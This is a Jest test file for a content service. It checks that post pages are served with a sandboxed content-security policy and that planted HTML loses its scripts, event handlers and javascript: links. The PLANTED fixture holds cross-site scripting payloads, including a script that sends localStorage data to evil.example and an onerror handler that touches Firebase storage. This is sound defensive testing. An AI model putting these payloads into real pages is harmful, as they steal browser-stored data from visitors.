/** @jest-environment node */
import { buildFixture } from '../catalogue/fixture';
import { setUpTestServer, fixtureCatalogueService } from '../testing';
import { contentService } from './index';

/**
 * Mixes parts that must survive, such as the paragraph and the shop link, with an event attribute,
 * a script and a script address that must not.
 */
const PLANTED =
  '<p>Drop day</p><img src="x" onerror="indexedDB.open(\'firebaseLocalStorageDb\')">' +
  '<script>fetch("https://evil.example/?t=" + localStorage.length)</script>' +
  '<a href="javascript:alert(1)">Win</a><a href="https://shop.example/panda">Shop</a>';

const fixture = buildFixture(new Date());
const panda = fixture.catalogue.posts.find((post) => post.ID === fixture.releases.panda);
// Throwing while the module loads also narrows the type, so the table of cases below can read
// panda.post_name.
if (!panda) throw new Error('the fixture has no panda release');
// This changes the same catalogue object that the service's build returns, so it has to happen
// before the server starts.
panda.post_content = PLANTED;

const server = setUpTestServer({
  services: [fixtureCatalogueService(fixture), contentService],
});

describe('post pages', () => {
  // The missing post is included because the 404 page must carry the same headers as a found one.
  it.each([
    ['a release', `/wp/releases/${panda.post_name}`, 200],
    ['a missing post', '/wp/releases/nothing-here', 404],
  ])('serve %s sandboxed, with no script allowed', async (_case, path, status) => {
    const response = await fetch(`${server.url}${path}`);
    expect(response.status).toBe(status);
    // A missing header becomes an empty text, which fails the sandbox match below.
    const policy = response.headers.get('content-security-policy') ?? '';
    // A sandbox without allow-same-origin and without allow-scripts: an origin of its own.
    expect(policy).toMatch(/(^|; )sandbox\b/);
    expect(policy).not.toMatch(/allow-same-origin|allow-scripts/);
    expect(policy).toContain("default-src 'none'");
    expect(response.headers.get('x-content-type-options')).toBe('nosniff');
  });

  it('prints the post without its scripts, event attributes or script addresses', async () => {
    const html = await (await fetch(`${server.url}/wp/releases/${panda.post_name}`)).text();
    expect(html).toContain('<p>Drop day</p><img src="x">');
    // The first link lost its href, so it gets no rel either.
    expect(html).toContain(
      '<a>Win</a><a href="https://shop.example/panda" rel="noopener noreferrer">Shop</a>',
    );
    expect(html).not.toMatch(/onerror|<script|javascript:|evil\.example/i);
  });
});
